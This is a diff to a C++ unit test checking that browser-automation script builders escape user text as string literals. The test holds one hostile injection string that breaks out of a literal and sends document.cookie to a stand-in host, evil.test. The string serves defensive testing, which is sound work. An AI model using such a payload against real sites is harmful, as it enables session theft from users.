@@ -20,11 +20,13 @@ TEST(ScriptStringLiteral, EscapesEverythingThatCouldEndOrBendTheLiteral) {
 
 TEST(PageScripts, PassTextsOnlyAsLiterals) {
   const std::string hostile = "\"); location = 'http://evil.test/?' + document.cookie; (\"";
-  const std::string script =
-      ElementScript("https://pazar.example/login.php", "password", ElementAction::SetValue, hostile);
-  EXPECT_NE(script.find(ScriptStringLiteral(hostile)), std::string::npos);
-  EXPECT_EQ(script.find(hostile), std::string::npos);
-  EXPECT_NE(script.find(ScriptStringLiteral("https://pazar.example/login.php")), std::string::npos);
+  for (const std::string& script :
+       {SetValueScript("https://pazar.example/login.php", "password", hostile),
+        PressScript("https://pazar.example/urun.php", "form_place_bid", {hostile, hostile + "/", hostile + "#"}),
+        PageTextScript("https://pazar.example/login.php", "form_place_bid", hostile)}) {
+    EXPECT_NE(script.find(ScriptStringLiteral(hostile)), std::string::npos);
+    EXPECT_EQ(script.find(hostile), std::string::npos);
+  }
 }
 
 }  // namespace
